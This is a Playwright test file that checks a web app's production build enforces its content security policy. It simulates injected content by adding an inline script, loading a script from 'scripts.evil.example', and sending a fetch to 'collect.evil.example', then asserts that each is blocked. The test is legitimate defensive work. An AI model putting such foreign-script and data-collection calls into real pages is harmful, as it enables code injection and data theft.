import { expect, test } from '@playwright/test';
import { startStartupServers, type StartupServers } from '../bench/startupServers';
import { expectRoute } from './support/appState';

// The production bundle under its own content security policy (the dev server runs a looser one
// for Vite): built against a reference backend, served by `vite preview`, and started in Chromium
// up to the first onboarding screen with nothing refused; what the policy is for is refused.

let servers: StartupServers;

test.beforeAll(async () => {
  test.setTimeout(120_000);
  servers = await startStartupServers();
});

test.afterAll(async () => {
  await servers?.close();
});

test('the shipped bundle starts under its policy, which refuses inline and foreign scripts and hosts', async ({
  page,
}) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { __violations?: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  const violations = () =>
    page.evaluate(() => (window as { __violations?: string[] }).__violations ?? []);

  await page.goto(servers.appUrl);
  await expectRoute(page, '/init');
  await expectRoute(page, '/ourMissionsScreen');
  expect(await violations()).toEqual([]);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self';");

  // What an injected text would try: an inline script, a foreign script, a request elsewhere.
  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true';
    document.head.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.evil.example/x.js';
    document.head.append(foreign);
    const request = await fetch('https://collect.evil.example/x').then(
      () => 'sent',
      () => 'refused',
    );
    await new Promise((resolve) => setTimeout(resolve, 100));
    return { inlineRan: (window as { __inlineRan?: boolean }).__inlineRan === true, request };
  });
  expect(outcome).toEqual({ inlineRan: false, request: 'refused' });
  await expect
    .poll(violations)
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        'script-src-elem https://scripts.evil.example/x.js',
        'connect-src https://collect.evil.example/x',
      ]),
    );
});
